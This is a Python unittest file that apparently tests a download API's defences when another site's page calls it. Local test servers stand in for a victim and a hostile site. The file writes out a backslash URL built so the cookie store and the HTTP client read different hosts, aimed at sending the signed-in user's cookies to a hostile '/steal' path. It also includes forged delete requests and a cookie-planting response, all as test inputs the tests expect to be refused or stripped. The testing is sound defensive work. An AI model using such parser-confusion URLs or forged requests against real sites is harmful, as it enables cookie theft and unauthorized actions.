"""download_file called by pages of another site: addresses that read as one host to the cookie
store and as another to the HTTP client, and requests forged with the signed-in user's cookies.
The victim site is the test build's start page on 127.0.0.1; the hostile site is 127.0.0.2."""
import contextlib
import unittest

from fixtures import PORT
from rig import FixtureServer
from test_downloads import EN, REPORT, DownloadSession, folder, js, redirect

VICTIM = f"http://127.0.0.1:{PORT}"
HOSTILE_HOST, HOSTILE_PORT = "127.0.0.2", 18452
HOSTILE = f"http://{HOSTILE_HOST}:{HOSTILE_PORT}"

# WebKit's store takes the part before the backslash as the host; libcurl reads "127.0.0.1:PORT\"
# as a user name and password and connects to the hostile server.
BACKSLASH_TO_HOSTILE = f"{VICTIM}\\@{HOSTILE_HOST}:{HOSTILE_PORT}"
BACKSLASH_ERROR = "Invalid URL: backslash in the address"


def login(handler):
    """Signs in: an HttpOnly SameSite=Strict session cookie and a Lax one the page can read."""
    handler.send_response(200)
    handler.send_header("Content-Type", "text/plain")
    handler.send_header("Content-Length", "2")
    handler.send_header("Cache-Control", "no-store")
    handler.send_header("Set-Cookie", "session=s3cret; HttpOnly; SameSite=Strict; Path=/")
    handler.send_header("Set-Cookie", "theme=dark; SameSite=Lax; Path=/")
    handler.end_headers()
    handler.wfile.write(b"ok")


def private(handler):
    cookie = handler.headers.get("Cookie") or ""
    if "session=s3cret" in cookie and "theme=dark" in cookie:
        return "application/pdf", REPORT
    return "text/html", "<!doctype html><title>Sign in</title>"


# The victim's page once the hostile page has sent the browser back: it shows its cookies.
AFTER = """<!doctype html><script>
  fetch("/report/after", {method: "POST", body: JSON.stringify({cookie: document.cookie})});
</script>"""


class HostilePages(unittest.TestCase):
    @contextlib.contextmanager
    def visit(self, hostile_calls, hostile_routes):
        """The victim signs in, saves its own file directly and through its own redirect, then
        goes to the hostile page, which runs `hostile_calls` and sends the browser back to the
        victim. Yields (victim server, hostile server, desktop, the victim's outcomes, the hostile
        page's outcomes, the cookies the victim page shows at the end)."""
        victim_plan = f"""
            await fetch("/login");
            await download("own", {{params: {{url: at("/private/report.pdf"), filename: "report.pdf"}}}});
            await download("own-redirected", {{params: {{url: at("/go/private"), filename: "report.pdf"}}}});
            location.href = {js(HOSTILE + "/index.html")};
        """
        victim = DownloadSession(victim_plan, {
            "/login": login,
            "/private/report.pdf": private,
            "/go/private": redirect("/private/report.pdf"),
            "/csrf": ("text/plain", "done"),
            "/plant": lambda h: (200, "text/plain", "planted", {"Set-Cookie": "planted=evil; Path=/"}),
            "/after.html": ("text/html", AFTER),
        })
        hostile_plan = "\n".join(
            f"await download({js(tag)}, {{params: {{url: {url}, filename: {js(name)}}}}});"
            for tag, url, name in hostile_calls) + f"\nlocation.href = {js(VICTIM + '/after.html')};"
        routes = dict(DownloadSession(hostile_plan).routes)
        routes.update(hostile_routes)
        with FixtureServer(HOSTILE_PORT, routes=routes, host=HOSTILE_HOST) as hostile, \
                victim.run() as (srv, desk, app):
            own = DownloadSession.outcomes(srv, 2)
            forged = DownloadSession.outcomes(hostile, len(hostile_calls))
            shown = srv.wait_report("after", timeout=30)
            # The site's own downloads carry its login, also through its own redirect.
            self.assertTrue(all(o["ok"] for o in own.values()), own)
            self.assertEqual(folder(desk.downloads)["report-1.pdf"], REPORT)
            yield srv, hostile, desk, forged, shown

    def test_an_address_read_as_two_hosts_is_refused_and_the_other_server_gets_no_cookie(self):
        calls = [("backslash", js(BACKSLASH_TO_HOSTILE + "/steal"), "steal.bin"),
                 ("redirect-backslash", 'at("/bounce")', "bounce.bin")]
        routes = {"/steal": ("application/octet-stream", b"stolen"),
                  "/bounce": redirect(BACKSLASH_TO_HOSTILE + "/steal")}
        with self.visit(calls, routes) as (srv, hostile, desk, forged, shown):
            for tag, toasts in [("backslash", ["start"]), ("redirect-backslash", ["start", "failure"])]:
                with self.subTest(tag):
                    self.assertEqual((forged[tag]["ok"], forged[tag].get("error")), (False, BACKSLASH_ERROR))
                    self.assertEqual(forged[tag]["toasts"], [EN[t] for t in toasts])
            self.assertNotIn("/steal", hostile.requests)
            self.assertEqual([(r.path, r.headers["cookie"]) for r in hostile.request_records if "cookie" in r.headers],
                             [])
            self.assertNotIn("steal.bin", folder(desk.downloads))

    def test_requests_of_another_sites_page_carry_no_cookie_and_set_none(self):
        # Directly, through the hostile site's redirect, and a response that sets a cookie.
        calls = [("csrf", js(VICTIM + "/csrf?action=delete"), "csrf.txt"),
                 ("csrf-redirected", 'at("/to-victim")', "csrf.txt"),
                 ("plant", js(VICTIM + "/plant"), "plant.txt")]
        routes = {"/to-victim": redirect(VICTIM + "/csrf?action=delete-all")}
        with self.visit(calls, routes) as (srv, hostile, desk, forged, shown):
            self.assertTrue(all(o["ok"] for o in forged.values()), forged)
            forged_requests = [(r.path, r.headers.get("cookie")) for r in srv.request_records
                               if r.path.startswith(("/csrf", "/plant"))]
            self.assertEqual(forged_requests, [("/csrf?action=delete", None), ("/csrf?action=delete-all", None),
                                               ("/plant", None)])
            self.assertEqual(shown, {"cookie": "theme=dark"})


if __name__ == "__main__":
    unittest.main()
